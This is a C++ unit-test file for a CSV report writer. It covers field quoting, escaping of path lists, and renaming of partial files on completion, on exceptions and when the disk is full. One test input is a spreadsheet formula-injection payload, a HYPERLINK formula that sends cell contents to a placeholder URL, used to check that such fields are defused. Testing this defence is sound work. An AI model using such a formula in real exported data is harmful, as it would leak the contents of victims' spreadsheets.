/*
 * Tests the CSV output: CsvRow quotes one row, JoinedPaths joins path lists so they can be split
 * again, and TCsvReport writes its rows under the report's name plus ".partial". The report takes
 * its own name on Finish or when an exception unwinds it, as checked on a real temporary folder. A
 * TRecordingDisk that logs each disk step and limits room shows that a full disk instead removes
 * the partial file and raises kErrorDiskFull.
 */
#include "app/csv_report.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <random>
#include <sstream>

#include "recording_disk.h"
#include "utf8_path.h"

namespace {

namespace fs = std::filesystem;

TEST(CsvRowTest, QuotesOnlyWhatNeedsIt) {
  const struct {
    std::vector<std::string> fields;
    std::string row;
  } cases[] = {
      {{"a", "", "b c"}, "a,,b c\r\n"},
      {{"x,y"}, "\"x,y\"\r\n"},
      {{"say \"hi\""}, "\"say \"\"hi\"\"\"\r\n"},
      {{"two\nlines", "cr\r"}, "\"two\nlines\",\"cr\r\"\r\n"},
      // What a spreadsheet would run is text.
      {{"=HYPERLINK(\"http://x/?\"&A1)", "+1", "-1", "@SUM(A1)", "\tx", "\rx", "a=b", "'q"},
       "\"'=HYPERLINK(\"\"http://x/"
       "?\"\"&A1)\",\"'+1\",\"'-1\",\"'@SUM(A1)\",\"'\tx\",\"'\rx\",a=b,'q\r\n"},
      {{"bad \xff byte", "caf\xc3\xa9"}, "bad \xef\xbf\xbd byte,caf\xc3\xa9\r\n"},
  };
  // A comma, quote, CR or LF forces quotes and inner quotes are doubled; a field starting with =,
  // +, -, @, tab or CR also gets a leading apostrophe, while "a=b" and "'q" start otherwise and
  // pass unchanged.
  for (const auto& c : cases) EXPECT_EQ(CsvRow(c.fields), c.row);
}

TEST(CsvRowTest, PathListsCanBeSplitAgain) {
  EXPECT_EQ(JoinedPaths({}), "");
  EXPECT_EQ(JoinedPaths({"a/b.bin", "c.bin"}), "a/b.bin|c.bin");
  // A "|" or "\" inside a path is escaped with "\", so splitting on unescaped bars gives the list
  // back; an empty last path still leaves its bar.
  EXPECT_EQ(JoinedPaths({"odd|name", "back\\slash", ""}), "odd\\|name|back\\\\slash|");
}

class CsvReportTest : public testing::Test {
 protected:
  void SetUp() override {
    // A random suffix keeps runs that overlap from sharing a folder.
    dir_ = fs::temp_directory_path() / ("zolvane-csv-" + std::to_string(std::random_device()()));
    fs::create_directory(dir_);
  }
  void TearDown() override { fs::remove_all(dir_); }
  std::string Path() const { return Utf8Text(dir_ / "report.csv"); }
  std::string Read(const char* name = "report.csv") const {
    std::ostringstream bytes;
    bytes << std::ifstream(dir_ / name, std::ios::binary).rdbuf();
    return bytes.str();
  }
  std::size_t Entries() const {
    return static_cast<std::size_t>(std::distance(fs::directory_iterator(dir_), {}));
  }

  fs::path dir_;
  // Declared before disk_, which is built from it, so it exists first and is destroyed last.
  rtl::TNoInterruptCleanup no_cleanup_;
  TSystemOutputDisk disk_{no_cleanup_};
};

TEST_F(CsvReportTest, TakesItsNameWhenTheRunEndsHoweverItEnds) {
  {
    TCsvReport report(disk_, Path(), {"container", "number"});
    report.WriteRow({"multi.gcm", "1"});
    // Nothing under the report's name while the run goes on: the rows done
    // are under another.
    EXPECT_FALSE(fs::exists(dir_ / "report.csv"));
    EXPECT_TRUE(fs::exists(dir_ / "report.csv.partial"));
#ifndef _WIN32
    // Windows opens it for no other reader while it can still be renamed.
    EXPECT_EQ(Read("report.csv.partial"), "container,number\r\nmulti.gcm,1\r\n");
#endif
    report.Finish();
    EXPECT_EQ(Read(), "container,number\r\nmulti.gcm,1\r\n");
  }
  // The exception unwinds the report before Finish, yet the rows reach report.csv, and the single
  // entry shows that no partial file is left.
  try {
    TCsvReport report(disk_, Path(), {"container"});
    report.WriteRow({"cut.gcm"});
    throw std::runtime_error("a run-time failure");
  } catch (const std::runtime_error&) {
  }
  EXPECT_EQ(Read(), "container\r\ncut.gcm\r\n");
  EXPECT_EQ(Entries(), 1u);
}

TEST(CsvReportOnDiskTest, IsRenamedWhateverEndsTheRunButAFullDisk) {
  const std::string kPartial = "name out/r.csv.partial while written, out/r.csv if interrupted";
  const struct {
    const char* what;
    std::size_t room;
    bool run_fails;
    std::vector<std::string> log;
    std::string report;  // empty: none
  } cases[] = {
      {"a run that ends",
       SIZE_MAX,
       false,
       {"temporary out/r.csv", kPartial, "rename out/r.csv"},
       "container\r\nmulti.gcm\r\n"},
      {"a run that fails",
       SIZE_MAX,
       true,
       {"temporary out/r.csv", kPartial, "rename out/r.csv"},
       "container\r\nmulti.gcm\r\n"},
      {"a disk full at the row",
       12,
       false,
       {"temporary out/r.csv", kPartial, "removed temporary"},
       ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    TRecordingDisk disk;
    disk.entries["out"] = TRecordingDisk::TKind::kFolder;
    // With 12 bytes of room, the header "container\r\n" takes 11, so the row's 11 more cannot fit
    // and the write raises disk full.
    disk.room = c.room;
    try {
      TCsvReport report(disk, "out/r.csv", {"container"});
      report.WriteRow({"multi.gcm"});
      if (c.run_fails) throw std::runtime_error("a run-time failure");
      report.Finish();
    } catch (const std::runtime_error&) {
      EXPECT_TRUE(c.run_fails);
    } catch (const rtl::EInOutError& error) {
      EXPECT_EQ(error.Code(), rtl::kErrorDiskFull);
    }
    EXPECT_EQ(disk.log, c.log);
    EXPECT_EQ(disk.ReadFirstBytes("out/r.csv", 100), c.report);
    // The folder "out" is itself an entry, so a kept report makes two.
    EXPECT_EQ(disk.entries.size(), c.report.empty() ? 1u : 2u);
  }
}

}  // namespace
